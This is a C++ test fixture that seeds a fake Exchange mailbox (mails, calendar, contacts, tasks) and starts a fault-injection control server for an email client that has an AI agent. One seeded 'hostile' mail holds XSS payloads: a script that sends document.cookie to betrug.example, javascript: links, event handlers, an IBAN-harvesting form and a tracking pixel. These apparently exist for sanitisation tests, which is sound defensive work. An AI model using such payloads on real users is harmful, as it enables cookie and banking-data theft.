#include "testing/attrappen_postfach.hpp"
#include "basis/json/baum.hpp"
#include "testing/fake_llm.hpp"

#include <fmt/format.h>

#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <nlohmann/json.hpp>

#include "basis/base64.hpp"
#include "basis/uhr.hpp"
#include "core/zeit.hpp"
#include "plattform/http_server.hpp"

namespace korbel_testing {

namespace {

using nlohmann::json;
constexpr std::int64_t minute = 60'000;
constexpr std::int64_t stunde = 60 * minute;
constexpr std::int64_t tag = 24 * stunde;

const FakeAdresse ich{"Anna Berger", attrappen_adresse};

struct Absender {
  const char* name;
  const char* mail;
};
constexpr Absender absender[] = {
    {"Jonas Keller", "jonas.keller@example.org"},    {"Miriam Vogt", "miriam.vogt@lieferant.example"},
    {"Team Buchhaltung", "buchhaltung@example.org"}, {"Peter Hahn", "p.hahn@kunde.example"},
    {"Sabine Roth", "sabine.roth@example.org"},
};

FakeNachricht post(std::string betreff, const Absender& von, std::int64_t wann, bool gelesen) {
  FakeNachricht n;
  n.betreff = std::move(betreff);
  n.von = {von.name, von.mail};
  n.an = {ich};
  n.empfangen = wann;
  n.gelesen = gelesen;
  return n;
}

// Midnight UTC of the day of `ms`.
std::int64_t tagesanfang(std::int64_t ms) { return ms - ms % tag; }

std::string datum(std::int64_t ms) { return korbel_core::zeit::iso_aus_zeit(ms).substr(0, 10); }

FakeNachricht termin(std::string betreff, std::int64_t start, std::int64_t dauer, std::string ort) {
  FakeNachricht n;
  n.betreff = std::move(betreff);
  n.text = "Bitte pünktlich.";
  FakeTermin t;
  t.start = start;
  t.ende = start + dauer;
  t.ort = std::move(ort);
  t.organisator = ich;
  n.termin = t;
  return n;
}

FakeNachricht kontakt(std::string vorname, std::string nachname, std::string mail, std::string firma,
                      std::string telefon) {
  FakeNachricht n;
  FakeKontakt k;
  k.anzeigename = vorname + " " + nachname;
  k.datei_als = nachname + ", " + vorname;
  k.vollname = k.anzeigename;
  k.firma = std::move(firma);
  k.mails = {{"EmailAddress1", std::move(mail), "SMTP"}};
  k.telefone = {{"BusinessPhone", std::move(telefon), ""}};
  n.betreff = k.anzeigename;
  n.kontakt = k;
  return n;
}

}  // namespace

void attrappen_fuellen(FakeEws& ews, std::int64_t jetzt_ms) {
  const std::string eingang = ews.ordner_id("inbox");
  const std::string projekte = ews.ordner_anlegen(eingang, "Projekte");
  const std::string rechnungen = ews.ordner_anlegen(eingang, "Rechnungen");
  const std::string archiv = ews.ordner_anlegen(ews.ordner_id("msgfolderroot"), "Archiv");

  // Plain mails, spread over the last four weeks; the newest ones unread.
  const char* themen[] = {"Protokoll der Sitzung",
                          "Rückfrage zum Termin",
                          "Urlaubsplanung",
                          "Kurze Abstimmung",
                          "Neue Zahlen",
                          "Lieferung verschoben",
                          "Einladung zum Sommerfest",
                          "Zugangsdaten Wiki",
                          "Feedback zum Entwurf",
                          "Raumbuchung",
                          "Quartalsbericht",
                          "Reisekosten",
                          "Wartungsfenster am Samstag",
                          "Besprechungsnotizen",
                          "Bitte um Freigabe",
                          "Neue Kollegin im Team",
                          "Erinnerung: Abgabe Freitag",
                          "Fragen zum Vertrag"};
  int i = 0;
  for (const char* thema : themen) {
    auto n = post(thema, absender[i % 5], jetzt_ms - (i + 1) * 31 * stunde, i >= 4);
    n.text = fmt::format("Hallo Anna,\n\n{} — Einzelheiten folgen.\n\nViele Grüße\n{}", thema, absender[i % 5].name);
    ews.nachricht_ablegen(i % 6 == 5 ? projekte : eingang, n, false);
    ++i;
  }

  // HTML mails.
  for (int h = 0; h < 5; ++h) {
    auto n = post(fmt::format("Newsletter Ausgabe {}", 40 + h), absender[(h + 2) % 5], jetzt_ms - (h + 2) * 50 * stunde,
                  h > 0);
    n.html = fmt::format(
        "<html><body><h1>Ausgabe {}</h1><p>Das Neueste aus dem <b>Haus</b>.</p><ul><li>Kantine</li><li>IT</li>"
        "</ul><p><a href=\"https://example.org/news/{}\">Weiterlesen</a></p></body></html>",
        40 + h, 40 + h);
    n.text = "Das Neueste aus dem Haus.";
    ews.nachricht_ablegen(eingang, n, false);
  }

  // Invoices with an attachment.
  for (int r = 0; r < 3; ++r) {
    auto n = post(fmt::format("Rechnung 2026-{:03}", 117 + r), absender[2], jetzt_ms - (r + 3) * 3 * tag, true);
    n.text = "Anbei die Rechnung.";
    n.anhaenge = {{"", fmt::format("Rechnung-{}.txt", 117 + r), "text/plain", "", false,
                   fmt::format("Rechnung {}: 1.190,00 EUR", 117 + r)}};
    ews.nachricht_ablegen(rechnungen, n, false);
  }
  {
    auto n = post(attrappen_mit_anhang, absender[1], jetzt_ms - 2 * stunde, false);
    n.html = "<p>Sehr geehrte Frau Berger,</p><p>anbei unser Angebot.</p><img src=\"cid:logo@lieferant\">";
    n.text = "Sehr geehrte Frau Berger, anbei unser Angebot.";
    n.anhaenge = {{"", "Angebot.pdf", "application/pdf", "", false, "%PDF-1.4\n% Angebot\n"},
                  {"", "logo.png", "image/png", "logo@lieferant", true,
                   std::string("\x89PNG\r\n\x1a\n", 8) + "kein echtes Bild"}};
    ews.nachricht_ablegen(eingang, n, false);
  }

  // A hostile HTML mail: scripts, event handlers, javascript: links, a form and a meta refresh.
  {
    auto n = post(attrappen_feindlich, {"Gewinn-Team", "gewinn@betrug.example"}, jetzt_ms - 40 * minute, false);
    n.html =
        "<html><head><meta http-equiv=\"refresh\" content=\"0;url=https://betrug.example/\">"
        "<script>window.korbelAngriff = 1; fetch('https://betrug.example/s?c=' + document.cookie);</script>"
        "<style>body{background:url(javascript:alert(1))}</style></head>"
        "<body onload=\"window.korbelAngriff = 2\"><h1>Herzlichen Glückwunsch!</h1>"
        "<img src=\"x\" onerror=\"window.korbelAngriff = 3\">"
        "<a href=\"javascript:window.korbelAngriff = 4\">Gewinn abholen</a>"
        "<form action=\"https://betrug.example/daten\" method=\"post\"><input name=\"iban\">"
        "<button type=\"submit\">Senden</button></form>"
        "<iframe src=\"https://betrug.example/rahmen\"></iframe>"
        "<svg onload=\"window.korbelAngriff = 5\"></svg>"
        "<img src=\"https://betrug.example/verfolgung.gif\" width=\"1\" height=\"1\"></body></html>";
    n.text = "Herzlichen Glückwunsch!";
    ews.nachricht_ablegen(eingang, n, false);
  }

  // An unanswered meeting request from a colleague for the day after tomorrow.
  {
    auto n = post(attrappen_einladung, absender[0], jetzt_ms - 3 * stunde, false);
    n.art = "MeetingRequest";
    n.klasse = "IPM.Schedule.Meeting.Request";
    n.text = "Hallo Anna,\n\nich lade dich zur Strategieklausur ein.\n\nJonas";
    const std::int64_t beginn = tagesanfang(jetzt_ms) + 2 * tag + 13 * stunde;
    n.zusatz_xml = "<t:Start>" + korbel_core::zeit::iso_aus_zeit(beginn) + "</t:Start><t:End>" +
                   korbel_core::zeit::iso_aus_zeit(beginn + 2 * stunde) +
                   "</t:End><t:Location>Raum Elbe</t:Location><t:MeetingRequestType>NewMeetingRequest"
                   "</t:MeetingRequestType><t:ResponseType>NoResponseReceived</t:ResponseType>";
    ews.nachricht_ablegen(eingang, n, false);
  }

  // An archived conversation and one mail in sent items.
  for (int a = 0; a < 2; ++a) {
    auto n = post(fmt::format("Altes Projekt Teil {}", a + 1), absender[3], jetzt_ms - (60 + a) * tag, true);
    n.text = "Abgeschlossen.";
    ews.nachricht_ablegen(archiv, n, false);
  }
  {
    FakeNachricht n;
    n.betreff = "Re: Kurze Abstimmung";
    n.von = ich;
    n.an = {{absender[3].name, absender[3].mail}};
    n.empfangen = jetzt_ms - 5 * stunde;
    n.gelesen = true;
    n.text = "Passt, danke!";
    ews.nachricht_ablegen(ews.ordner_id("sentitems"), n, false);
  }

  // Calendar: single entries this week and a weekly series starting last Monday-ish.
  const std::int64_t heute = tagesanfang(jetzt_ms);
  ews.termin_ablegen(termin("Kundentermin Hahn", heute + 10 * stunde, stunde, "Besprechungsraum 2"));
  ews.termin_ablegen(termin("Zahnarzt", heute + tag + 15 * stunde, 45 * minute, "Praxis Dr. Lenz"));
  ews.termin_ablegen(termin("Projektabnahme", heute + 2 * tag + 13 * stunde, 2 * stunde, "Online"));
  {
    auto ganz = termin("Betriebsausflug", heute + 3 * tag, tag, "Bodensee");
    ganz.termin->ganztaegig = true;
    ews.termin_ablegen(ganz);
  }
  {
    auto serie = termin(attrappen_serie, heute - 7 * tag + 9 * stunde, 30 * minute, "Teeküche");
    serie.termin->pflicht = {{absender[0].name, absender[0].mail}, {absender[4].name, absender[4].mail}};
    serie.termin->serie = FakeSerie{"<t:DailyRecurrence><t:Interval>7</t:Interval></t:DailyRecurrence>",
                                    "<t:NumberedRecurrence><t:StartDate>" + datum(heute - 7 * tag) +
                                        "</t:StartDate><t:NumberOfOccurrences>10</t:NumberOfOccurrences>"
                                        "</t:NumberedRecurrence>"};
    ews.termin_ablegen(serie);
  }

  // Contacts.
  ews.kontakt_ablegen(kontakt("Jonas", "Keller", "jonas.keller@example.org", "Beispiel GmbH", "+49 30 1234-10"));
  ews.kontakt_ablegen(kontakt("Miriam", "Vogt", "miriam.vogt@lieferant.example", "Lieferant AG", "+49 89 555-20"));
  ews.kontakt_ablegen(kontakt("Peter", "Hahn", "p.hahn@kunde.example", "Kunde KG", "+49 40 777-30"));
  ews.kontakt_ablegen(kontakt("Sabine", "Roth", "sabine.roth@example.org", "Beispiel GmbH", "+49 30 1234-40"));

  // Tasks and notes.
  const std::string aufgaben = ews.ordner_id("tasks");
  const char* zu_tun[] = {"Reisekosten abrechnen", "Angebot prüfen", "Präsentation vorbereiten"};
  for (int t = 0; t < 3; ++t) {
    FakeNachricht n;
    n.art = "Task";
    n.klasse = "IPM.Task";
    n.betreff = zu_tun[t];
    n.text = "Bis Ende der Woche.";
    n.faellig = heute + (t + 1) * tag;
    n.status = t == 2 ? "Completed" : "NotStarted";
    ews.nachricht_ablegen(aufgaben, n, false);
  }
  const std::string notizen = ews.ordner_id("notes");
  for (const char* notiz : {"Einkauf: Kaffee, Milch", "Ideen für das Sommerfest"}) {
    FakeNachricht n;
    n.klasse = "IPM.StickyNote";
    n.betreff = notiz;
    n.text = notiz;
    ews.nachricht_ablegen(notizen, n, false);
  }

  // A team mailbox Anna may open (shared with her), with a few mails of its own. Autodiscover names it only once
  // a test asks for it (control server, POST /ankuendigen).
  ews.postfach_anlegen(attrappen_geteilt, attrappen_geteilt_name);
  const std::string team_eingang = ews.ordner_id("inbox", attrappen_geteilt);
  int t = 0;
  for (const char* thema : {"Anfrage Rahmenvertrag", "Messestand buchen", "Preisliste 2027"}) {
    auto n = post(thema, absender[t % 5], jetzt_ms - (t + 1) * 20 * stunde, false);
    n.an = {{attrappen_geteilt_name, attrappen_geteilt}};
    n.text = fmt::format("Hallo Vertrieb,\n\n{}.\n\nViele Grüße\n{}", thema, absender[t % 5].name);
    ews.nachricht_ablegen(team_eingang, n, false);
    ++t;
  }
}

namespace {

class HttpSteuerung final : public Steuerung {
 public:
  explicit HttpSteuerung(std::unique_ptr<korbel_plattform::http_server::HttpServer> server)
      : server_(std::move(server)) {}
  std::string url() const override { return server_->basis_url(); }

 private:
  std::unique_ptr<korbel_plattform::http_server::HttpServer> server_;
};

std::string abfrage(std::string_view ziel, std::string_view name) {
  auto q = ziel.find('?');
  if (q == std::string_view::npos) return {};
  std::string_view rest = ziel.substr(q + 1);
  while (!rest.empty()) {
    auto teil = rest.substr(0, rest.find('&'));
    if (teil.starts_with(name) && teil.size() > name.size() && teil[name.size()] == '=') {
      return std::string(teil.substr(name.size() + 1));
    }
    if (teil.size() == rest.size()) break;
    rest.remove_prefix(teil.size() + 1);
  }
  return {};
}

korbel_plattform::http_server::Antwort als_json(const json& wert, int status = 200) {
  korbel_plattform::http_server::Antwort a;
  a.status = status;
  a.art = "application/json";
  a.rumpf = wert.dump();
  return a;
}

}  // namespace

std::unique_ptr<Steuerung> steuerung_starten(FakeEws& ews, FakeLlm* llm) {
  auto server = korbel_plattform::http_server::HttpServer::starten([&ews, llm](
                                                                       const korbel_plattform::http_server::Anfrage& a)
                                                                       -> korbel_plattform::http_server::Antwort {
    if (llm && a.methode == "POST" && a.pfad == "/llm/entscheidung") {
      auto rumpf = korbel_basis::json::lesen(a.rumpf).value_or(json());
      if (!rumpf.is_object()) return als_json({{"fehler", "kein Objekt"}}, 400);
      const auto argumente = rumpf.contains("argumente") ? rumpf["argumente"].dump() : std::string();
      llm->planen(FakeLlm::entscheidung(rumpf.value("antwort", ""), rumpf.value("werkzeug", ""), argumente));
      // The memory analysis of a chat message asks the model first: it finds nothing, so the planned
      // decisions stay for the agent's own turns.
      llm->planen_fuer("Ordne eine neue Nutzernachricht als DATEN bestehenden Themenfäden zu",
                       FakeLlm::einfach(R"({"themen":[],"fakten":[]})"));
      return als_json(json::object());
    }
    if (llm && a.methode == "GET" && a.pfad == "/llm/aufrufe") return als_json(llm->aufrufe().size());
    // What the model was sent, request by request: the user text of each call (the agent's is its request's JSON).
    if (llm && a.methode == "GET" && a.pfad == "/llm/anfragen") {
      json liste = json::array();
      for (const auto& r : llm->aufrufe()) {
        auto rumpf = korbel_basis::json::lesen(r.rumpf).value_or(json());
        const json* nachrichten = rumpf.is_object() && rumpf.contains("messages") ? &rumpf["messages"] : nullptr;
        liste.push_back(nachrichten && nachrichten->is_array() && !nachrichten->empty() &&
                                nachrichten->back().is_object() && nachrichten->back().contains("content")
                            ? nachrichten->back()["content"]
                            : json(nullptr));
      }
      return als_json(liste);
    }
    if (a.methode == "GET" && a.pfad == "/anfragen") {
      const auto op = abfrage(a.ziel, "operation");
      json liste = json::array();
      for (const auto& r : op.empty() ? ews.anfragen() : ews.anfragen(op)) {
        json eintrag = {{"operation", r.operation}, {"benutzer", r.benutzer}, {"befund", r.befund}};
        if (abfrage(a.ziel, "rumpf") == "1") eintrag["rumpf"] = r.rumpf;
        liste.push_back(std::move(eintrag));
      }
      return als_json(liste);
    }
    if (a.methode == "GET" && a.pfad == "/gesendet") {
      json liste = json::array();
      for (const auto& n : ews.gesendet()) {
        json an = json::array();
        for (const auto& e : n.an) an.push_back(e.email);
        liste.push_back({{"betreff", n.betreff}, {"an", an}, {"text", n.text}, {"mime", n.mime}});
      }
      return als_json(liste);
    }
    if (a.methode == "GET" && a.pfad == "/nachrichten") {
      auto rolle = abfrage(a.ziel, "ordner");
      const auto id = ews.ordner_id(rolle.empty() ? "inbox" : rolle, abfrage(a.ziel, "postfach"));
      if (id.empty()) return als_json({{"fehler", "unbekannter Ordner"}}, 404);
      json liste = json::array();
      for (const auto& n : ews.nachrichten(id)) {
        liste.push_back({{"id", n.id}, {"betreff", n.betreff}, {"gelesen", n.gelesen}, {"internetId", n.internet_id}});
        liste.back()["kategorien"] = n.kategorien;
        liste.back()["status"] = n.status;
        liste.back()["text"] = n.text;
        liste.back()["html"] = n.html;
        if (n.kontakt) {
          liste.back()["name"] = n.kontakt->anzeigename;
          json adressen = json::array();
          for (const auto& m : n.kontakt->mails) adressen.push_back(m.wert);
          liste.back()["adressen"] = std::move(adressen);
        }
        if (n.termin) liste.back()["ort"] = n.termin->ort;
      }
      return als_json(liste);
    }
    if (a.methode == "POST" && a.pfad == "/nachricht") {
      auto rumpf = korbel_basis::json::lesen(a.rumpf).value_or(json());
      if (!rumpf.is_object() || !rumpf.contains("betreff")) return als_json({{"fehler", "betreff fehlt"}}, 400);
      FakeNachricht n;
      n.betreff = rumpf.value("betreff", "");
      const auto von = rumpf.value("von", "jonas.keller@example.org");
      n.von = {von.substr(0, von.find('@')), von};
      n.an = {ich};
      n.text = rumpf.value("text", "");
      n.html = rumpf.value("html", "");
      // Attachments as [{name, art, base64}].
      if (auto it = rumpf.find("anhaenge"); it != rumpf.end() && it->is_array()) {
        for (const auto& eintrag : *it) {
          auto bytes = korbel_basis::base64::dekodieren(eintrag.value("base64", ""));
          if (!bytes) return als_json({{"fehler", "base64 ungültig"}}, 400);
          n.anhaenge.push_back({"", eintrag.value("name", "anhang"), eintrag.value("art", "application/octet-stream"),
                                "", false, std::move(*bytes)});
        }
      }
      const auto id = ews.ordner_id(rumpf.value("ordner", "inbox"));
      if (id.empty()) return als_json({{"fehler", "unbekannter Ordner"}}, 404);
      return als_json({{"id", ews.nachricht_ablegen(id, n, true)}});
    }
    // A new unanswered meeting request from a colleague in the inbox (with a new-mail event), like the seeded one:
    // the day after tomorrow at 13:00 UTC for two hours in "Raum Elbe".
    if (a.methode == "POST" && a.pfad == "/einladung") {
      auto rumpf = korbel_basis::json::lesen(a.rumpf).value_or(json());
      if (!rumpf.is_object() || !rumpf.contains("betreff")) return als_json({{"fehler", "betreff fehlt"}}, 400);
      const std::int64_t jetzt = korbel_basis::now_ms();
      auto n = post(rumpf.value("betreff", ""), absender[0], jetzt, false);
      n.art = "MeetingRequest";
      n.klasse = "IPM.Schedule.Meeting.Request";
      n.text = "Hallo Anna,\n\nich lade dich ein.\n\nJonas";
      const std::int64_t beginn = tagesanfang(jetzt) + 2 * tag + 13 * stunde;
      n.zusatz_xml = "<t:Start>" + korbel_core::zeit::iso_aus_zeit(beginn) + "</t:Start><t:End>" +
                     korbel_core::zeit::iso_aus_zeit(beginn + 2 * stunde) +
                     "</t:End><t:Location>Raum Elbe</t:Location><t:MeetingRequestType>NewMeetingRequest"
                     "</t:MeetingRequestType><t:ResponseType>NoResponseReceived</t:ResponseType>";
      return als_json({{"id", ews.nachricht_ablegen(ews.ordner_id("inbox"), n, true)}});
    }
    // The next `anzahl` requests of `operation` (whose body contains `enthaelt`, when given) are held until
    // /weiter ("aufhalten"), answered with the HTTP status `status` ("http", with a gateway's HTML page when
    // `html`), or with ErrorServerBusy in their response message ("beschaeftigt").
    if (a.methode == "POST" && a.pfad == "/stoerung") {
      auto rumpf = korbel_basis::json::lesen(a.rumpf).value_or(json());
      if (!rumpf.is_object() || !rumpf.contains("operation")) return als_json({{"fehler", "operation fehlt"}}, 400);
      const auto art = rumpf.value("art", "");
      Stoerung s;
      if (art == "aufhalten") {
        s = Stoerung::aufhalten();
      } else if (art == "http") {
        s = Stoerung::http_antwort(rumpf.value("status", 503),
                                   rumpf.value("html", false)
                                       ? "<html><head><title>Service Unavailable</title></head><body><h1>Service "
                                         "Unavailable</h1></body></html>"
                                       : "");
      } else if (art == "beschaeftigt") {
        s = Stoerung::beschaeftigt(0);
      } else {
        return als_json({{"fehler", "unbekannte Art"}}, 400);
      }
      ews.einspeisen_bei(rumpf.value("operation", ""), rumpf.value("enthaelt", ""), s, rumpf.value("anzahl", 1));
      return als_json(json::object());
    }
    // Every fault not yet met is dropped: the server has recovered.
    if (a.methode == "POST" && a.pfad == "/stoerungen_aufheben") {
      ews.einspeisungen_aufheben();
      return als_json(json::object());
    }
    // From now on a GetItem that asks for the body of message `id` gets a response message with `code` for it
    // (a damaged body: the message is handed out only in part); an empty code lifts it.
    if (a.methode == "POST" && a.pfad == "/inhaltfehler") {
      auto rumpf = korbel_basis::json::lesen(a.rumpf).value_or(json());
      if (!rumpf.is_object() || !rumpf.contains("id")) return als_json({{"fehler", "id fehlt"}}, 400);
      ews.inhalt_fehler(rumpf.value("id", ""), rumpf.value("code", ""));
      return als_json(json::object());
    }
    if (a.methode == "POST" && a.pfad == "/weiter") {
      ews.stille_beenden();
      return als_json(json::object());
    }
    if (a.methode == "POST" && a.pfad == "/ankuendigen") {
      ews.alternatives_postfach("Delegate", attrappen_geteilt_name, attrappen_geteilt);
      return als_json(json::object());
    }
    return als_json({{"fehler", "unbekannt"}}, 404);
  });
  if (!server) {
    std::fprintf(stderr, "Steuerung: %s\n", server.error().c_str());
    std::abort();
  }
  return std::make_unique<HttpSteuerung>(std::move(*server));
}

}  // namespace korbel_testing
